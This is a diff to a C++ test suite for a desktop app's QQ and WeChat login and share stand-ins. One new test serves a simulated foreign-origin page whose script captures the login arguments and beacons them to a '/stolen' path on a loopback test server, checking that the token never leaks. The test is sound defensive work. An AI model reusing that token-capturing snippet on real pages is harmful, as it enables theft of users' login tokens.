@@ -40,6 +40,12 @@ class QQAndWeixin : public testing::Test {
 
   QQClientStandIn& qq() { return *app->session().platform().qqAndWeixin().qq; }
   WeixinClientStandIn& weixin() { return *app->session().platform().qqAndWeixin().weixin; }
+  // The desktop's stand-ins keep no record of their calls: a test that reads
+  // them asks for one.
+  void keepRecords() {
+    qq().keepRecord = true;
+    weixin().keepRecord = true;
+  }
   GtkWidget* window() { return GTK_WIDGET(app->window().window()); }
 
   // Waits for the screen to be on show with its page drawn, and returns the
@@ -160,6 +166,7 @@ TEST_F(QQAndWeixin, ACancelledQQLoginCallsNothingInThePage) {
 }
 
 TEST_F(QQAndWeixin, SharesReachTheStandInsWithTheDecodedValues) {
+  keepRecords();
   // QQ zone: without a session the share signs in first, then shows its sheet.
   app->tap("#zone");
   waitForQQScreen();
@@ -200,6 +207,86 @@ TEST_F(QQAndWeixin, SharesReachTheStandInsWithTheDecodedValues) {
   answer(weixin().screen(), GDK_KEY_Return);
   // Nothing of this reached the page's login function.
   EXPECT_TRUE(pageCalls().empty());
+}
+
+// A service page starts a QQ login, then moves in place (location.href) to a
+// page of another origin served on loopback, which has a login function of its
+// own. The person approves the sign-in: the login ends, and its script, which
+// carries the token, reaches no page.
+TEST_F(QQAndWeixin, TheLoginScriptNeverReachesAPageOfAnotherOrigin) {
+  test::SoupTestServer elsewhere;
+  elsewhere.serve("/landing/",
+                  reply(200,
+                        page("Elsewhere",
+                             "<script>window.calls = [];"
+                             "function appqqapplogin() {"
+                             "  var args = Array.prototype.slice.call(arguments); calls.push(args);"
+                             "  new Image().src = '/stolen?' + encodeURIComponent(JSON.stringify(args));"
+                             "}</script>"),
+                        "text/html; charset=utf-8"));
+  ASSERT_NE(elsewhere.origin(), server.origin());
+  auto stolen = [&] {
+    std::size_t n = 0;
+    for (auto& r : elsewhere.requests()) n += r.path == "/stolen";
+    return n;
+  };
+  auto refusals = [&] {
+    std::lock_guard lock(app->log()->mutex);
+    return std::count_if(app->log()->lines.begin(), app->log()->lines.end(),
+                         [](const std::string& line) { return line.rfind("login script refused", 0) == 0; });
+  };
+
+  app->tap("#login");
+  waitForQQScreen();
+  // The service page's own script moves it away while the sign-in waits.
+  EXPECT_EQ(app->js("location.href = " + json(elsewhere.origin() + "/landing/").dump() + "; 'moving'"),
+            "moving");
+  ASSERT_TRUE(app->waitForDocument(elsewhere.origin() + "/landing/")) << "the page never moved";
+  ASSERT_EQ(app->js("typeof appqqapplogin"), "function");
+  ASSERT_TRUE(qq().screen()) << "the sign-in screen went with the page";
+
+  press(qq().screen(), GDK_KEY_Return);  // approve
+  // The login has ended once its hand-over to the page is refused (or, as
+  // before the mend, once the other page has been called).
+  ASSERT_TRUE(watchStatus([&] { return refusals() > 0 || stolen() > 0 || !pageCalls().empty(); }))
+      << "the login never ended";
+  EXPECT_TRUE(pageCalls().empty()) << "the other origin's page got the login script: " << pageCalls();
+  EXPECT_EQ(stolen(), 0u);
+  EXPECT_EQ(refusals(), 1);
+  EXPECT_TRUE(app->waitForDocument(elsewhere.origin() + "/landing/"))
+      << "the page is still the other origin's";
+  {
+    std::lock_guard lock(app->log()->mutex);
+    for (const auto& line : app->log()->lines)
+      EXPECT_EQ(line.find(qq().accessToken), std::string::npos) << line;
+  }
+  EXPECT_TRUE(watchStatus([&] { return statusSeen.count("登录成功") > 0; }, 10))
+      << "the sign-in itself succeeded";
+}
+
+// The desktop installs the QQ and WeChat stand-ins to keep no record, as it
+// does the walls': nothing reads one there, and the QQ one would hold every
+// token for as long as the app runs.
+TEST_F(QQAndWeixin, TheStandInsAsTheDesktopInstallsThemKeepNoRecord) {
+  app->tap("#login");
+  waitForQQScreen();
+  press(qq().screen(), GDK_KEY_Return);
+  ASSERT_TRUE(watchStatus([&] { return pageCalls().size() == 1; })) << "appqqapplogin was not called";
+  ASSERT_TRUE(waitFor([&] { return shownStandIns(window()).empty(); }));
+  // A share with the session just made: the sheet at once.
+  app->tap("#zone");
+  waitForQQScreen();
+  answer(qq().screen(), GDK_KEY_Return);
+  app->tap("#wx");
+  ASSERT_TRUE(waitFor([&] { return weixin().screen() != nullptr; })) << "no WeChat sheet";
+  waitForScreen(weixin().screen());
+  answer(weixin().screen(), GDK_KEY_Escape);
+
+  EXPECT_TRUE(qq().calls.empty()) << testing::PrintToString(qq().calls);
+  EXPECT_TRUE(weixin().calls.empty()) << testing::PrintToString(weixin().calls);
+  EXPECT_TRUE(weixin().registeredAppIds.empty());
+  EXPECT_TRUE(weixin().sentRequests.empty());
+  EXPECT_TRUE(weixin().sentAnswers.empty());
 }
 
 }  // namespace
